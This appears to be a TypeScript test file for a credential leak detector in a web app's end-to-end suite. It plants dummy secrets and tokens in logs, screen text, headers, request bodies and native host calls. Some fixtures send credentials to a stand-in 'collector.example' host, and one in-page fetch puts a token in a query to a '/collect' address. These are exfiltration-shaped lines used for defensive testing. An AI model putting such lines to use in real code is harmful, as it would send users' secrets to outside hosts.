// The leak check itself: it finds a credential in every place it reads, lets it through only
// where it belongs, and fails an e2eTest whose page leaked one.
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import path from 'node:path';
import { after, describe, test } from 'node:test';

import type { HostCall } from '../src/bridge/simulatedNativeHost';
import { T } from './onScreen';
import { isPlatformShopHost } from './routing';
import { closeAll, E2E_DIR, openSession, PROJECT_DIR } from './session';
import {
  findLeaks,
  type LeakEvidence,
  type RequestEvidence,
  type TrackedCredential,
} from './leakCheck';
import { DEFAULT_SHOP_HOST, PAIR_PATH, TEST_MESSAGE_PATH } from './shopServer';

// This file opens its session by hand: close the shared browser once its tests are done.
after(closeAll);

const SECRET = 'pr_leakCheckSecret0123';
const TOKEN = 'gw_leakCheckToken4567';
const CREDENTIALS: TrackedCredential[] = [
  { kind: 'secret', value: SECRET },
  { kind: 'token', value: TOKEN },
];
const SHOP = `https://${DEFAULT_SHOP_HOST}`;

const pairRequest = (body: unknown, url = SHOP + PAIR_PATH): RequestEvidence => ({
  url,
  method: 'POST',
  headers: { 'content-type': 'application/json' },
  body: JSON.stringify(body),
});
const testRequest = (authorization: string, url = SHOP + TEST_MESSAGE_PATH): RequestEvidence => ({
  url,
  method: 'POST',
  headers: { 'content-type': 'application/json', authorization },
  body: '{"phone":"0661234567"}',
});
const enableCall = (argument: Record<string, unknown>): HostCall => ({
  channel: 'trivaso/sms_gateway',
  method: 'enable',
  argument,
});
const LEGIT_PAIR = { secret: SECRET, fcm_token: 'ntfy:tvp_x', name: 'Téléphone', phone: '' };
const LEGIT_ENABLE = { base: SHOP, token: TOKEN, fcm: 'ntfy:tvp_x', version: '5.2.1' };

const nothing: LeakEvidence = {
  console: [],
  pageErrors: [],
  screenTexts: [],
  requests: [],
  hostCalls: [],
};
const check = (evidence: Partial<LeakEvidence>) =>
  findLeaks(CREDENTIALS, { ...nothing, ...evidence }, isPlatformShopHost);

describe('findLeaks', () => {
  test('lets each credential through where it belongs, and says it saw it there', () => {
    const report = check({
      requests: [pairRequest(LEGIT_PAIR), testRequest(`Bearer ${TOKEN}`)],
      hostCalls: [enableCall(LEGIT_ENABLE)],
    });
    assert.deepEqual(report.leaks, []);
    assert.equal(report.checked, 2);
    assert.deepEqual(report.carried, [
      `body of POST ${SHOP}${PAIR_PATH}`,
      `Authorization header of POST ${SHOP}${TEST_MESSAGE_PATH}`,
      '"token" of the "enable" argument',
    ]);
  });

  const planted: [string, Partial<LeakEvidence>, { kind: string; where: string }[]][] = [
    [
      'an AppLog line',
      { console: [{ type: 'log', text: `[AppLog] Status error: ${TOKEN}` }] },
      [{ kind: 'token', where: 'AppLog' }],
    ],
    [
      'a console warning',
      { console: [{ type: 'warning', text: `x ${SECRET}` }] },
      [{ kind: 'secret', where: 'console.warning' }],
    ],
    [
      'a page error',
      { pageErrors: [`Error: ${encodeURIComponent(SECRET)}`] },
      [{ kind: 'secret', where: 'page error' }],
    ],
    [
      'a text on screen',
      { screenTexts: [`Erreur : ${TOKEN}`] },
      [{ kind: 'token', where: 'screen' }],
    ],
    [
      'the secret in a query',
      { requests: [{ ...pairRequest(LEGIT_PAIR), url: `${SHOP}${PAIR_PATH}?s=${SECRET}` }] },
      [
        { kind: 'secret', where: `request address of POST ${SHOP}${PAIR_PATH}` },
        { kind: 'secret', where: `request body of POST ${SHOP}${PAIR_PATH}` },
      ],
    ],
    [
      'the secret sent to a redirect target',
      { requests: [pairRequest(LEGIT_PAIR, `https://collector.example${PAIR_PATH}`)] },
      [{ kind: 'secret', where: `request body of POST https://collector.example${PAIR_PATH}` }],
    ],
    [
      'the secret in another member of the pair body',
      { requests: [pairRequest({ ...LEGIT_PAIR, name: SECRET })] },
      [{ kind: 'secret', where: `request body of POST ${SHOP}${PAIR_PATH}` }],
    ],
    [
      'the secret in the test message',
      {
        requests: [{ ...testRequest(`Bearer ${TOKEN}`), body: JSON.stringify({ phone: SECRET }) }],
      },
      [{ kind: 'secret', where: `request body of POST ${SHOP}${TEST_MESSAGE_PATH}` }],
    ],
    [
      'the token in the pair body',
      { requests: [pairRequest({ ...LEGIT_PAIR, phone: TOKEN })] },
      [{ kind: 'token', where: `request body of POST ${SHOP}${PAIR_PATH}` }],
    ],
    [
      'the token in another header',
      { requests: [{ ...testRequest(`Bearer ${TOKEN}`), headers: { 'x-debug': TOKEN } }] },
      [{ kind: 'token', where: `request header "x-debug" of POST ${SHOP}${TEST_MESSAGE_PATH}` }],
    ],
    [
      'the token as a bearer to a host that is not a shop',
      {
        requests: [testRequest(`Bearer ${TOKEN}`, `https://collector.example${TEST_MESSAGE_PATH}`)],
      },
      [
        {
          kind: 'token',
          where: `request header "authorization" of POST https://collector.example${TEST_MESSAGE_PATH}`,
        },
      ],
    ],
    [
      'the token in another member of "enable"',
      { hostCalls: [enableCall({ ...LEGIT_ENABLE, device_id: TOKEN })] },
      [{ kind: 'token', where: 'host call "enable" on trivaso/sms_gateway' }],
    ],
    [
      'the secret in "enable"',
      { hostCalls: [enableCall({ ...LEGIT_ENABLE, fcm: `ntfy:${SECRET}` })] },
      [{ kind: 'secret', where: 'host call "enable" on trivaso/sms_gateway' }],
    ],
    [
      'the token in another call',
      { hostCalls: [{ channel: 'trivaso/push', method: 'start', argument: [{ t: TOKEN }] }] },
      [{ kind: 'token', where: 'host call "start" on trivaso/push' }],
    ],
  ];
  for (const [label, evidence, expected] of planted) {
    test(`finds ${label}`, () => assert.deepEqual(check(evidence).leaks, expected));
  }

  test('does not look for credentials too short to tell from ordinary text', () => {
    const report = findLeaks(
      [{ kind: 'secret', value: 'pr_' }],
      { ...nothing, screenTexts: ['pr_'] },
      isPlatformShopHost,
    );
    assert.deepEqual(report, { checked: 0, leaks: [], carried: [] });
  });
});

describe('the leak check in the browser', () => {
  test('reads every place it checks in a live page', { timeout: 60_000 }, async () => {
    const s = await openSession('leak check reads every place', { paired: true });
    try {
      await s.open();
      await s.waitForAppRoot();
      const token = s.shop.tokenFor();
      assert.ok(token);
      const secret = s.shop.issuePairingSecret();

      // What the app does by itself carries the credentials only where they belong.
      await s.page.getByLabel(T.number, { exact: true }).fill('0661234567');
      await s.page.getByRole('button', { name: T.send, exact: true }).click();
      await s.page.getByText(T.testSent).waitFor();
      const clean = await s.leakReport();
      assert.deepEqual(clean.leaks, []);
      assert.ok(clean.checked >= 2, `${clean.checked} credential(s) looked for`);
      assert.ok(
        clean.carried.includes(`Authorization header of POST ${SHOP}${TEST_MESSAGE_PATH}`),
        clean.carried.join('\n'),
      );

      // Now plant one in each place, none of them left on screen for a shot to see.
      await s.page.evaluate(
        ([t, p]) => {
          console.log(`[AppLog] Status error: ${t}`);
          console.info(`debug ${p}`);
          const flash = document.createElement('div');
          flash.textContent = `Jeton ${t}`;
          document.body.append(flash);
          setTimeout(() => flash.remove(), 0);
          setTimeout(() => {
            throw new Error(`boom ${p}`);
          }, 0);
          const calls = (window as Window & { __TRIVASO_HOST_CALLS__?: unknown[] })
            .__TRIVASO_HOST_CALLS__;
          calls?.push({ channel: 'trivaso/sms_gateway', method: 'kick', argument: { p } });
          void fetch(`https://autre.trivaso.com/collect?t=${t}`).catch(() => {});
        },
        [token, secret] as const,
      );
      await s.page.waitForTimeout(500);
      s.trackCredential('secret', 'pr_trackedByTheTest42');
      await s.page.getByLabel(T.number, { exact: true }).fill('pr_trackedByTheTest42');
      const report = await s.leakReport();
      const where = (kind: string) =>
        report.leaks.filter((finding) => finding.kind === kind).map((finding) => finding.where);
      assert.deepEqual(where('token').sort(), [
        'AppLog',
        'request address of GET https://autre.trivaso.com/collect',
        'screen',
      ]);
      assert.deepEqual(where('secret').sort(), [
        'console.info',
        'host call "kick" on trivaso/sms_gateway',
        'page error',
        'screen',
      ]);
    } finally {
      await s.close();
    }
  });

  test('fails an e2eTest that passes otherwise', { timeout: 90_000 }, async () => {
    const fixture = path.join(E2E_DIR, 'fixtures', 'plantedLeak.fixture.ts');
    // Without the parent's test context the child runs its file as a test run of its own.
    const env = { ...process.env };
    delete env.NODE_TEST_CONTEXT;
    const run = spawn(process.execPath, ['--import', 'tsx', '--test', fixture], {
      cwd: PROJECT_DIR,
      env,
    });
    let output = '';
    run.stdout.on('data', (chunk: Buffer) => (output += chunk.toString()));
    run.stderr.on('data', (chunk: Buffer) => (output += chunk.toString()));
    const code = await new Promise<number | null>((resolve) => run.on('close', resolve));
    assert.notEqual(code, 0, output);
    assert.match(output, /A credential leaked \(1 place\(s\)\):\n\s*- the token in screen/);
  });
});
